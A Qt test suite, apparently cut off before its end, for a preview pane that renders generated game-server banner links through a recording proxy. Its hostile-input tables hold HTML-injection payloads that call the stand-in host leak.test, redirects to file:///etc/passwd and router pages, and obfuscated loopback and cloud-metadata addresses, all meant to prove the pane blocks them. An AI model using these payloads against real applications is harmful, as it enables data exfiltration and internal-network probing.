// The preview pane after Generate, with the monitoring services played by a local proxy that the
// pane reaches as the desktop's proxy setting.
#include "FormTest.h"
#include "RecordingProxy.h"

#include "app/Application.h"
#include "preview/ImageAddress.h"
#include "preview/PreviewDocument.h"
#include "preview/PreviewImages.h"
#include "preview/PreviewPane.h"
#include "ui/Unit1.h"

#include <QAction>
#include <QClipboard>
#include <QDataStream>
#include <QFile>
#include <QGuiApplication>
#include <QHelpEvent>
#include <QHostInfo>
#include <QImage>
#include <QKeySequence>
#include <QLineEdit>
#include <QMenu>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRadioButton>
#include <QSet>
#include <QSignalSpy>
#include <QTest>
#include <QTextBlock>
#include <QTextDocumentFragment>
#include <QToolTip>

#include <algorithm>
#include <ctime>
#include <memory>
#include <optional>

#if defined(__SANITIZE_ADDRESS__)
// The sanitizer runtime's own call, which GCC ships no header for.
extern "C" void __sanitizer_purge_allocator();
#endif

using namespace korvane;

namespace {

const QString gameTracker = QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.5:27015/b_560_95_1.png");

// The colour of a pixel of the image the proxy serves.
QRgb servedColour()
{
    // Decoded from the served bytes rather than written down, so the colour stays right if the
    // image is changed. It is taken from the top left pixel alone.
    QImage image;
    image.loadFromData(RecordingProxy::imageBytes());
    return image.pixel(0, 0);
}

QByteArray dataFile(const char* name)
{
    QFile file(QStringLiteral(KORVANE_TEST_DATA "/") + QLatin1String(name));
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The process's own figures, for the checks of what it holds.
double cpuSeconds()
{
    // clock() counts the processor time of the whole process, so work done on other threads shows
    // too; time spent waiting does not.
    return double(std::clock()) / CLOCKS_PER_SEC;
}

qint64 memoryKib(const char* field)
{
    QFile status(QStringLiteral("/proc/self/status"));
    if (!status.open(QIODevice::ReadOnly))
        return -1;
    // A line reads like "VmRSS:   51200 kB": the name and colon are cut off, the blanks trimmed,
    // and the first word, 51200, is the figure in KiB. The colon in the comparison keeps one name
    // from matching a longer one. Without the file or the field the answer is -1.
    for (const QByteArray& line : status.readAll().split('\n')) {
        if (line.startsWith(QByteArray(field) + ':'))
            return line.mid(qstrlen(field) + 1).trimmed().split(' ').value(0).toLongLong();
    }
    return -1;
}

// What the process holds now. The address sanitizer keeps freed blocks in a quarantine of up to 256 MB:
// given back first, so that only what is still in use counts, whatever ran in the process before.
qint64 residentKib()
{
#if defined(__SANITIZE_ADDRESS__)
    __sanitizer_purge_allocator();
#endif
    return memoryKib("VmRSS");
}

// What the address sanitizer's quarantine may add to a peak: freed blocks it keeps, up to 256 MB.
#if defined(__SANITIZE_ADDRESS__)
constexpr qint64 quarantineKib = 256 * 1024;
#else
constexpr qint64 quarantineKib = 0;
#endif

// From here on, VmHWM is the peak from here on.
void resetPeakMemory()
{
    // On Linux, writing 5 here sets the recorded peak back to the present resident size. Without
    // it the peak would include what earlier tests held.
    QFile refs(QStringLiteral("/proc/self/clear_refs"));
    if (refs.open(QIODevice::WriteOnly))
        refs.write("5");
}

// This machine's name and the address it resolves to, when all its addresses are loopback ones.
std::pair<QString, QHostAddress> localName()
{
    const QString name = QHostInfo::localHostName();
    const QList<QHostAddress> addresses = QHostInfo::fromName(name).addresses();
    // all_of is true for an empty list, hence the separate test for no addresses. One address that
    // is not loopback is enough to give back an empty pair, and the callers skip their test on the
    // empty name.
    if (name.isEmpty() || addresses.isEmpty()
        || !std::all_of(addresses.begin(), addresses.end(), [](const QHostAddress& a) { return a.isLoopback(); }))
        return {};
    const auto v4 = std::find_if(addresses.begin(), addresses.end(),
                                 [](const QHostAddress& a) { return a.protocol() == QAbstractSocket::IPv4Protocol; });
    return {name, v4 != addresses.end() ? *v4 : addresses.first()};
}

// The protocols the ALPN extension of the TLS ClientHello at the start of the bytes offers, or
// nothing while no whole ClientHello is there.
std::optional<QList<QByteArray>> alpnOffered(const QByteArray& bytes)
{
    // QDataStream reads big-endian by default, the byte order of TLS, so the fields can be read as
    // they come.
    QDataStream in(bytes);
    // The handshake's length has three bytes, for which there is no type, so it is read as one and
    // two. Its value is not needed.
    quint8 recordType = 0, handshakeType = 0, idLength = 0, compressions = 0, lengthHigh = 0;
    quint16 recordVersion = 0, recordLength = 0, lengthLow = 0, helloVersion = 0, ciphers = 0, extensionsLength = 0;
    in >> recordType >> recordVersion >> recordLength >> handshakeType >> lengthHigh >> lengthLow;
    // 0x16 is a handshake record and 1 a ClientHello. Five bytes of record header come before
    // those that recordLength counts, so with a record of 512 bytes nothing is given until 517 are
    // there. Callers can thus ask again as bytes arrive.
    if (in.status() != QDataStream::Ok || recordType != 0x16 || handshakeType != 1
        || bytes.size() < 5 + qsizetype(recordLength))
        return {};
    in >> helloVersion;
    // The 32 random bytes. The session id, the cipher suites and the compression methods follow,
    // each behind its own length, and are passed over only to reach the extensions.
    in.skipRawData(32);
    in >> idLength;
    in.skipRawData(idLength);
    in >> ciphers;
    in.skipRawData(ciphers);
    in >> compressions;
    in.skipRawData(compressions);
    in >> extensionsLength;
    QList<QByteArray> offered;
    // Each extension has four bytes of type and length before its data, so less than four left
    // means the end. Counting down from extensionsLength keeps the loop from taking what may
    // follow the list for extensions, and running out of bytes stops it by the status.
    for (int left = extensionsLength; left >= 4 && in.status() == QDataStream::Ok;) {
        quint16 type = 0, length = 0;
        in >> type >> length;
        QByteArray data(length, '\0');
        in.readRawData(data.data(), length);
        left -= 4 + length;
        // 0x0010 is the ALPN extension. Its data for h2 and http/1.1 is 00 0c 02 "h2" 08
        // "http/1.1", 14 bytes: the loop starts behind the list's length at 2, takes two letters,
        // goes on at 5, takes eight, and stops at 14.
        if (type != 0x0010)
            continue;
        // A list of length-prefixed names after its own two-byte length.
        for (qsizetype at = 2; at < data.size(); at += 1 + quint8(data[at]))
            offered << data.mid(at + 1, quint8(data[at]));
    }
    // Bytes that ran out halfway give nothing rather than a partial list. An empty list is a
    // different answer: a whole ClientHello without ALPN.
    if (in.status() != QDataStream::Ok)
        return {};
    return offered;
}

} // namespace

class PreviewTest : public FormTest {
    Q_OBJECT

public:
    explicit PreviewTest(RecordingProxy& proxy)
        : m_proxy(proxy)
    {
    }

private:
    RecordingProxy& m_proxy;
    QList<QUrl> m_opened;

    // Looked up at each call and not kept, because each test has a form of its own and a stored
    // pointer would outlast it.
    PreviewPane* pane() const { return control<PreviewPane>(QStringLiteral("CppWebBrowser1")); }
    PreviewImages* images() const { return pane()->findChild<PreviewImages*>(); }

    // Fills the form and clicks. The click is handled before this returns, so the result file can
    // be checked at once, but what the pane loads comes only as the event loop runs: callers wait
    // for it. A kind of 5 picks RadioButton5. Spies have to be made before the call.
    void generate(const QString& site, const QString& ip, const QString& port, int kind = 1)
    {
        control<QLineEdit>(QStringLiteral("Edit1"))->setText(site);
        control<QLineEdit>(QStringLiteral("Edit2"))->setText(ip);
        control<QLineEdit>(QStringLiteral("Edit3"))->setText(port);
        control<QRadioButton>(QStringLiteral("RadioButton%1").arg(kind))->setChecked(true);
        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
    }

    // Whether the image of this address is on show with what the proxy served.
    bool shows(const QString& address) const
    {
        // Frames are asked for by the address as the document names it, also when a redirect led
        // elsewhere. A missing one is a null image, whose pixels must not be read.
        const QImage frame = images()->frame(address);
        return !frame.isNull() && frame.pixel(0, 0) == servedColour();
    }

    // Whether the pane's viewport, as painted now, holds the colour somewhere.
    bool paints(QRgb colour) const
    {
        // grab() renders the viewport afresh. One fixed format, with the top byte masked out on
        // both sides, leaves only the colour to compare; the match must be exact.
        const QImage shot = pane()->viewport()->grab().toImage().convertToFormat(QImage::Format_RGB32);
        for (int y = 0; y < shot.height(); ++y) {
            for (int x = 0; x < shot.width(); ++x) {
                if ((shot.pixel(x, y) & 0xffffff) == (colour & 0xffffff))
                    return true;
            }
        }
        return false;
    }

    // Generates with the text in the field as a user would put it there: typed into Edit1, pasted
    // through the context menu into Edit2, whose key filter never sees a paste.
    void generateWith(const QString& field, const QString& text)
    {
        // The three fields and the kind get plain values first, so the field named by the caller
        // is the only one that differs.
        auto* edit = control<QLineEdit>(field);
        control<QLineEdit>(QStringLiteral("Edit1"))->setText(QStringLiteral("index.html"));
        control<QLineEdit>(QStringLiteral("Edit2"))->setText(QStringLiteral("10.0.0.5"));
        control<QLineEdit>(QStringLiteral("Edit3"))->setText(QStringLiteral("27015"));
        control<QRadioButton>(QStringLiteral("RadioButton1"))->setChecked(true);
        if (field == QLatin1String("Edit2")) {
            edit->clear();
            QGuiApplication::clipboard()->setText(text);
            const std::unique_ptr<QMenu> menu(edit->createStandardContextMenu());
            // The entry that names the paste shortcut: QLineEdit gives its entries no object names.
            const QString shortcut = QLatin1Char('\t')
                                     + QKeySequence(QKeySequence::Paste).toString(QKeySequence::NativeText);
            QAction* paste = nullptr;
            // An entry's text is its label, a tab and the shortcut in the desktop's notation, so
            // the ending finds it in whatever language the label is.
            for (QAction* action : menu->actions()) {
                if (action->text().endsWith(shortcut))
                    paste = action;
            }
            QVERIFY(paste && paste->isEnabled());
            paste->trigger();
        } else {
            edit->setText(text);
        }
        // Makes sure the field took the text whole, so that the test does not pass on a shortened
        // payload.
        QCOMPARE(edit->text(), text);
        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
    }

    // Generates with as many images as a file may have, each named by this path on a host of its
    // own, before the banner; waits for them to settle. The resident memory before and at the peak.
    std::pair<qint64, qint64> generateManyImages(QSignalSpy& settled, const QString& path)
    {
        QString many = QStringLiteral("x\">");
        for (int i = 0; i < ImageLimits::maxFetched; ++i)
            many += QStringLiteral("<img src=\"http://host%1.example.org/%2\">").arg(i).arg(path);
        resetPeakMemory();
        const qint64 before = memoryKib("VmRSS");
        generate(many + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        [&] { QTRY_VERIFY_WITH_TIMEOUT(!settled.isEmpty(), 60000); }();
        return {before, memoryKib("VmHWM")};
    }

    // Waits for the file the last Generate wrote to be on show, then a while for anything it
    // starts later.
    void settle(QSignalSpy& shown)
    {
        // The spy must have been made before the Generate it is to see. The full second after that
        // gives late requests time to reach the proxy, as their absence cannot be waited for.
        QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 5000);
        QTest::qWait(1000);
    }

private slots:
    // Runs before each row too: the redirects, delay and image a test set would otherwise reach
    // the next one. The opener is set in the callback that openForm() takes, so that a link
    // clicked in a test is recorded instead of opened.
    void init()
    {
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        m_proxy.setImage({});
        m_proxy.setRedirects({});
        m_proxy.setDelay(0);
        m_proxy.clearRequests();
        m_opened.clear();
        openForm([this](TForm1&) { pane()->setExternalOpener([this](const QUrl& url) { m_opened << url; }); });
    }

    void cleanup()
    {
        // The list is copied and the form closed before the check, since a failed QVERIFY returns
        // at once and would leave the form open for the next test.
        const QStringList boxes = m_boxes;
        closeForm();
        QVERIFY(boxes.isEmpty());
    }

    void emptyUntilTheFirstGenerate()
    {
        QTest::qWait(300);
        QVERIFY(pane()->url().isEmpty());
        QVERIFY(pane()->document()->isEmpty());
        QVERIFY(m_proxy.requests().isEmpty());
    }

    void eachServiceBannerIsRequestedAndShown_data()
    {
        QTest::addColumn<int>("kind");
        QTest::addColumn<QString>("address");
        QTest::newRow("GameTracker") << 1 << gameTracker;
        QTest::newRow("MadFrager") << 5 << "http://madfrager.ru/monitoring3/10.0.0.5/27015.jpg";
        QTest::newRow("CS-Master") << 9 << "http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif";
    }

    void eachServiceBannerIsRequestedAndShown()
    {
        QFETCH(int, kind);
        QFETCH(QString, address);
        generate(QStringLiteral("http://example.org/index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"),
                 kind);
        // The click has returned with the file written: the pane loads it as the loop runs on.
        QVERIFY(QFile::exists(resultPath()));
        QTRY_VERIFY_WITH_TIMEOUT(shows(address), 10000);
        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
        // Compared as a set, so that a repeated request does not matter here but a single one for
        // another address does.
        const QStringList requests = m_proxy.requests();
        QCOMPARE(QSet<QString>(requests.begin(), requests.end()), QSet<QString>{address});
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
        // Shown as the file holds it: the banner a link to the site.
        const QTextCharFormat banner = pane()->document()->begin().begin().fragment().charFormat();
        QVERIFY(banner.isImageFormat());
        QCOMPARE(banner.anchorHref(), QStringLiteral("http://example.org/index.html"));
    }

    void theSecondGenerateShowsTheSecondFile()
    {
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
                                                      "b_560_95_1.png")),
                                 10000);
        // Another service, IP and port, so nothing of the second address can be confused with the
        // first. Once the second image shows, the first must no longer be held.
        generate(QStringLiteral("b.ru"), QStringLiteral("10.0.0.2"), QStringLiteral("27016"), 8);
        const QString second = QStringLiteral("http://cs-master.ru/blog/10.0.0.2:27016:black:cs16.gif");
        QTRY_VERIFY_WITH_TIMEOUT(shows(second), 10000);
        QVERIFY(m_proxy.requests().contains(second));
        QVERIFY(images()
                    ->frame(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
                                           "b_560_95_1.png"))
                    .isNull());
    }

    void theSameInputsRequestTheImageAgain()
    {
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        QCOMPARE(m_proxy.requests().size(), 1);
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // The served image is cacheable: a stale copy must not stand in for the live banner.
        QTRY_COMPARE_WITH_TIMEOUT(m_proxy.requests().size(), 2, 10000);
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
    }

    // The answer goes through the table as an int and is cast back in the test. Rows without a
    // redirect give an empty one. The last column is an upper bound, so that fewer repeats also
    // pass.
    void anImageThatFailsOnlyShowsInThePane_data()
    {
        QTest::addColumn<int>("answer");
        QTest::addColumn<QByteArray>("redirect");
        // Qt asks again, as browsers do, when a connection closes before the answer.
        QTest::addColumn<int>("maxRequests");
        QTest::newRow("not found") << int(RecordingProxy::Answer::NotFound) << QByteArray() << 1;
        QTest::newRow("not an image") << int(RecordingProxy::Answer::NotAnImage) << QByteArray() << 1;
        QTest::newRow("larger than a banner can be") << int(RecordingProxy::Answer::TooLarge) << QByteArray() << 1;
        QTest::newRow("connection closed") << int(RecordingProxy::Answer::Close) << QByteArray() << 4;
        QTest::newRow("no answer at all") << int(RecordingProxy::Answer::Stall) << QByteArray() << 1;
        // The target would be fetched through the proxy and recorded, or reached directly.
        QTest::newRow("redirect to loopback")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://127.0.0.1:9/secret") << 1;
        QTest::newRow("redirect to the router")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://192.168.1.1/admin") << 1;
        QTest::newRow("redirect to localhost")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("https://localhost/secret") << 1;
        QTest::newRow("redirect to a local file")
            << int(RecordingProxy::Answer::Redirect) << QByteArray("file:///etc/passwd") << 1;
    }

    void anImageThatFailsOnlyShowsInThePane()
    {
        QFETCH(int, answer);
        QFETCH(QByteArray, redirect);
        QFETCH(int, maxRequests);
        m_proxy.setAnswer(RecordingProxy::Answer(answer));
        m_proxy.setRedirect(redirect);
        QSignalSpy changed(images(), &PreviewImages::changed);
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // The command is over when the click returns: the file is there, nothing waited for.
        QVERIFY(QFile::exists(resultPath()));
        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 10000);
        // A stalled answer brings no result to wait for within the test. The other answers do end,
        // and the signal tells when the pane has dealt with them.
        if (RecordingProxy::Answer(answer) != RecordingProxy::Answer::Stall)
            QTRY_VERIFY_WITH_TIMEOUT(!changed.isEmpty(), 10000);
        QTest::qWait(300);
        QVERIFY(images()->frame(gameTracker).isNull());
        QVERIFY2(m_proxy.requests().size() <= maxRequests, qPrintable(m_proxy.requests().join(u' ')));

        // The window goes on working, and the next banner shows.
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        m_proxy.clearRequests();
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
        QVERIFY(
            control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.6:2/")));
        QTRY_VERIFY_WITH_TIMEOUT(
            shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
    }

    void aRedirectToAnotherPublicHostIsFollowed()
    {
        m_proxy.setAnswer(RecordingProxy::Answer::Redirect);
        m_proxy.setRedirect("http://images.example.org/banner.png");
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // The image is held under the address in the document, not under the one it came from. The
        // two requests are compared in order.
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        QCOMPARE(m_proxy.requests(),
                 (QStringList{gameTracker, QStringLiteral("http://images.example.org/banner.png")}));
    }

    void hostileFieldTextIsData_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QString>("payload");
        // Each would make a request to leak.test or into the local network, show another local
        // file, or leave the result file, if the pane let it.
        const QList<std::pair<const char*, QString>> payloads = {
            {"script", "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\""},
            {"window.open", "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\""},
            {"meta refresh away",
             "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\""},
            {"meta refresh of itself", "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\""},
            {"form post", "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" "
                          "value=\"b\"></form><script>document.getElementById(\"f\").submit()</script><a href=\""},
            {"frame", "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\""},
            {"frame with its own document",
             "x\"><iframe srcdoc=\"<img src=http://leak.test/srcdoc>\"></iframe><a href=\""},
            {"style sheet and prefetch", "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link "
                                         "rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\""},
            {"style sheet import", "x\"><style>@import url(http://leak.test/import.css);</style><a href=\""},
            {"background image", "x\"><table background=\"http://leak.test/background\" style=\"background-image:"
                                 "url(http://leak.test/css)\"><tr><td>x</td></tr></table><a href=\""},
            {"font", "x\"><style>@font-face{font-family:f;src:url(http://leak.test/font)}</style><a href=\""},
            {"data image",
             "x\"><img src=\"data:image/png;base64," + RecordingProxy::imageBytes().toBase64() + "\"><a href=\""},
            {"resource image", "x\"><img src=\"qrc:/korvane/icons/korvane-16.png\"><img src=\":/korvane/icons/"
                               "korvane-32.png\"><a href=\""},
            {"loopback images", "x\"><img src=\"http://127.0.0.1:9/a\"><img src=\"http://127.1:9/b\"><img "
                                "src=\"http://2130706433:9/c\"><img src=\"http://[::1]:9/d\"><img "
                                "src=\"http://[::ffff:127.0.0.1]:9/e\"><img src=\"https://localhost/f\"><a href=\""},
            {"loopback images in other forms",
             "x\"><img src=\"http://0x7f.1:9/a\"><img src=\"http://0177.0.0.1:9/b\"><img src=\"http://127.0.0.1.:9/c\">"
             "<img src=\"http:\\\\127.0.0.1:9\\d\"><img src=\"http://%31%32%37.0.0.1:9/e\"><img "
             "src=\"http://[::ffff:7f00:1]:9/f\"><img src=\"http://127.0.0.1\t:9/g\"><img src=\" http://LOCALHOST./h\">"
             "<a href=\""},
            {"local network images", "x\"><img src=\"http://192.168.1.1/a\"><img src=\"http://10.0.0.1/b\"><img "
                                     "src=\"http://172.16.5.4/c\"><img src=\"http://169.254.169.254/d\"><img "
                                     "src=\"http://[fe80::1]/e\"><img src=\"http://[fd00::1]/f\"><img "
                                     "src=\"http://224.0.0.1/g\"><img src=\"http://0.0.0.0/h\"><a href=\""},
            {"other schemes", "x\"><img src=\"ftp://leak.test/a\"><img src=\"javascript:alert(1)\"><img "
                              "src=\"//leak.test/scheme-relative\"><a href=\""},
            {"title shown as rich text", "x\" title=\"<img src='http://leak.test/title'>"},
        };
        for (const QString& field : {QStringLiteral("Edit1"), QStringLiteral("Edit2")}) {
            for (const auto& [name, payload] : payloads)
                QTest::addRow("%s, %s", qPrintable(field), name) << field << payload;
        }
    }

    void hostileFieldTextIsData()
    {
        QFETCH(QString, field);
        QFETCH(QString, payload);
        // A plain banner is shown first, so the pane already has a file and an image when the
        // payload replaces them. Its request is then cleared away, and the spy made after it
        // counts the second file alone.
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        m_proxy.clearRequests();

        QSignalSpy shown(pane(), &PreviewPane::shown);
        generateWith(field, payload);
        // A tool tip over the whole pane: only the pane's own hint, never the file's titles.
        const QPoint centre = pane()->viewport()->rect().center();
        QHelpEvent help(QEvent::ToolTip, centre, pane()->viewport()->mapToGlobal(centre));
        QCoreApplication::sendEvent(pane()->viewport(), &help);
        settle(shown);
        // The file is shown once: nothing in it loads it again or loads anything else.
        QCOMPARE(shown.size(), 1);
        const QStringList requests = m_proxy.requests();
        // One at most, and only to the banner's own host: a payload in Edit2 becomes part of that
        // address, so the rest of it is not fixed here.
        QVERIFY2(requests.size() <= 1, qPrintable(requests.join(u' ')));
        for (const QString& request : requests)
            QVERIFY2(request.startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
                     qPrintable(request));
        QVERIFY(m_opened.isEmpty());
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
        // The pane's own count has to agree with the proxy's, so that no request went out by
        // another way.
        QCOMPARE(images()->requested(), requests.size());
        QCOMPARE(QToolTip::text(), QStringLiteral("Пример"));

        // The next Generate with clean inputs shows its own file, its banner fetched anew.
        m_proxy.clearRequests();
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.6"), QStringLiteral("27016"));
        const QString next = QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png");
        QTRY_VERIFY_WITH_TIMEOUT(shows(next), 10000);
        QCOMPARE(m_proxy.requests(), QStringList{next});
    }

    void noOtherLocalFileIsShown()
    {
        // A picture beside the result file, in a colour nothing else has, named every way a
        // local file can be.
        const QString picture = m_folder.filePath(QStringLiteral("local.png"));
        QImage magenta(40, 40, QImage::Format_RGB32);
        magenta.fill(qRgb(0xff, 0x00, 0xff));
        QVERIFY(magenta.save(picture));
        const QStringList names = {QUrl::fromLocalFile(picture).toString(), picture, QStringLiteral("local.png"),
                                   QStringLiteral("./local.png")};
        QString line = QStringLiteral("x\">");
        for (const QString& name : names)
            line += QStringLiteral("<img src=\"%1\"><img src=\"%1\" width=\"40\" height=\"40\">").arg(name);
        generate(line + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // Only once the banner is painted does the missing magenta mean something: an empty pane
        // would have none either.
        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
        QVERIFY(!paints(qRgb(0xff, 0x00, 0xff)));
        for (const QString& name : names)
            QVERIFY2(images()->frame(name).isNull(), qPrintable(name));
        QCOMPARE(m_proxy.requests(), QStringList{gameTracker});
    }

    void anyTextLeavesTheWindowWorking_data()
    {
        QTest::addColumn<QString>("payload");
        // Whether the banner, at the end of the line, is within what the pane shows of it, and
        // whether the pane says that it left something out.
        QTest::addColumn<bool>("banner");
        QTest::addColumn<bool>("cut");
        // How tall the document may be, where a row checks it.
        QTest::addColumn<int>("height");
        const QString lines = QStringLiteral("a\n").repeated(5'000);
        QTest::newRow("500 nested tables")
            << "x\">" + QStringLiteral("<table><tr><td>").repeated(500) << true << false << 0;
        QTest::newRow("5,000 nested tables")
            << "x\">" + QStringLiteral("<table><tr><td>").repeated(5000) << false << true << 0;
        QTest::newRow("100,000 nested spans")
            << "x\">" + QStringLiteral("<span>").repeated(100'000) << false << true << 0;
        QTest::newRow("100 nested lists") << "x\">" + QStringLiteral("<ul><li>").repeated(100) << true << false << 0;
        QTest::newRow("rows closed, then bare cells closing tables")
            << "x\"><table><tr><td></td></tr>" + QStringLiteral("<td/></table>").repeated(24) << true << false << 0;
        QTest::newRow("128 rows of 20,480 columns")
            << "x\"><table>" + QStringLiteral("<tr><td colspan=20480>x").repeated(128) << true << false << 0;
        QTest::newRow("a staircase of spans")
            << "x\"><table><tr><td rowspan=65534 colspan=1000>a<td colspan=65534>b<tr><td rowspan=0 "
               "colspan=0>c<td rowspan=9999>d<tr><td colspan=2147483648>e<td rowspan=-1>f</table>"
            << true << false << 0;
        QTest::newRow("an image 1 pixel wide and 8,388,600 high")
            << "x\"><img src=\"http://a.example/\" width=1 height=8388600>" << true << false
            << PreviewLimits::maxImageSide + 200;
        QTest::newRow("words in a 4,000-pixel font")
            << "x\"><span style=\"font-size:4000px\">" + QStringLiteral("word ").repeated(3000) << true << false << 0;
        QTest::newRow("a table named by a character reference")
            << "x\">" + QStringLiteral("<t&#97;ble><tr><td>").repeated(20) << true << false << 0;
        QTest::newRow("a megabyte of address") << QString(1'000'000, u'w') << true << false << 0;
        QTest::newRow("5,000 lines in a pre") << "x\"><pre>" + lines << false << true << 0;
        QTest::newRow("2,000 images") << "x\">" + QStringLiteral("<img src=\"i.png\">").repeated(2000) << false << true
                                      << 0;
        // About as many as the site field holds (2 MiB).
        QTest::newRow("2 megabytes of images")
            << "x\">" + QStringLiteral("<img src=\"http://a.example/\">").repeated(72'000) << false << true << 0;
    }

    void anyTextLeavesTheWindowWorking()
    {
        QFETCH(QString, payload);
        QFETCH(bool, banner);
        QFETCH(bool, cut);
        QFETCH(int, height);
        QSignalSpy shown(pane(), &PreviewPane::shown);
        generate(payload, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(shown.size(), 1, 20000);
        // The result box and the file hold the line as built, whatever the pane makes of it.
        const QString memo = control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText();
        QVERIFY(memo.startsWith(QLatin1String("<a href=\"") + payload
                                + QLatin1String("\" target=\"_blank\"><img src=\"") + gameTracker));
        QCOMPARE(fileBytes(resultPath()), memo.toLocal8Bit() + "\r\n");

        // What is shown stays within the limits, and says so where it had to leave something out.
        const PreviewContent content = pane()->content();
        QCOMPARE(content.cut, cut);
        QVERIFY(content.characters <= PreviewLimits::maxCharacters);
        QVERIFY(content.blocks <= PreviewLimits::maxBlocks + 2);
        QVERIFY(content.images <= PreviewLimits::maxImageObjects);
        QVERIFY(content.cells <= PreviewLimits::maxCells);
        QVERIFY(content.tableDepth <= PreviewLimits::maxTableDepth);
        if (height > 0)
            QVERIFY2(pane()->document()->size().height() <= height,
                     qPrintable(QString::number(pane()->document()->size().height())));
        if (cut)
            QCOMPARE(pane()->document()->lastBlock().text(), previewCutNote());
        if (banner)
            QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
        else
            QVERIFY(!m_proxy.requests().contains(gameTracker));

        // The window goes on working, and the next banner shows.
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
        QTRY_VERIFY_WITH_TIMEOUT(
            shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
        QVERIFY(!pane()->content().cut);
    }

    // True where the payload's elements are closed, or end by themselves, before the banner; false
    // where the banner is swallowed as text. The last row mixes case, blanks and line breaks in
    // its tags, which HTML allows.
    void theBannerShowsWhereABrowserShowsIt_data()
    {
        QTest::addColumn<QString>("payload");
        QTest::addColumn<bool>("banner");
        QTest::newRow("style sheet link") << "x\"><link rel=\"stylesheet\" href=\"http://leak.test/s\">" << true;
        QTest::newRow("link written closed") << "x\"><link rel=\"stylesheet\" href=\"http://leak.test/s\"/>" << true;
        QTest::newRow("head") << "x\"><head><title>t</title>" << true;
        QTest::newRow("clipboard markers") << "x\"><!--StartFragment-->x<!--EndFragment-->" << true;
        QTest::newRow("closed comment") << "x\"><!-- a -->" << true;
        QTest::newRow("a tag in the address") << "x\"><b>bold</b><a href=\"" << true;
        // Left open, these take the rest of the line as their text, which a browser does not show.
        QTest::newRow("unclosed script") << "x\"><script>new Image().src=\"http://leak.test/\"" << false;
        QTest::newRow("unclosed style") << "x\"><style>a{color:red}" << false;
        QTest::newRow("unclosed title") << "x\"><title>banner" << false;
        QTest::newRow("unclosed comment") << "x\"><!--" << false;
        QTest::newRow("all of them") << "x\"><HEAD><Link><SCRIPT >a<style\n>b<title x='y'>c" << false;
    }

    void theBannerShowsWhereABrowserShowsIt()
    {
        QFETCH(QString, payload);
        QFETCH(bool, banner);
        QSignalSpy shown(pane(), &PreviewPane::shown);
        generate(payload, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        // A banner can be waited for; a missing one only shows by nothing happening in the time
        // settle() allows.
        if (banner) {
            QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
            QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
        } else {
            settle(shown);
        }
        // Compared whole, so that a request to leak.test fails the row as well as a missing banner
        // does.
        const QStringList expected = banner ? QStringList{gameTracker} : QStringList{};
        QVERIFY2(m_proxy.requests() == expected, qPrintable(m_proxy.requests().join(u' ')));
    }

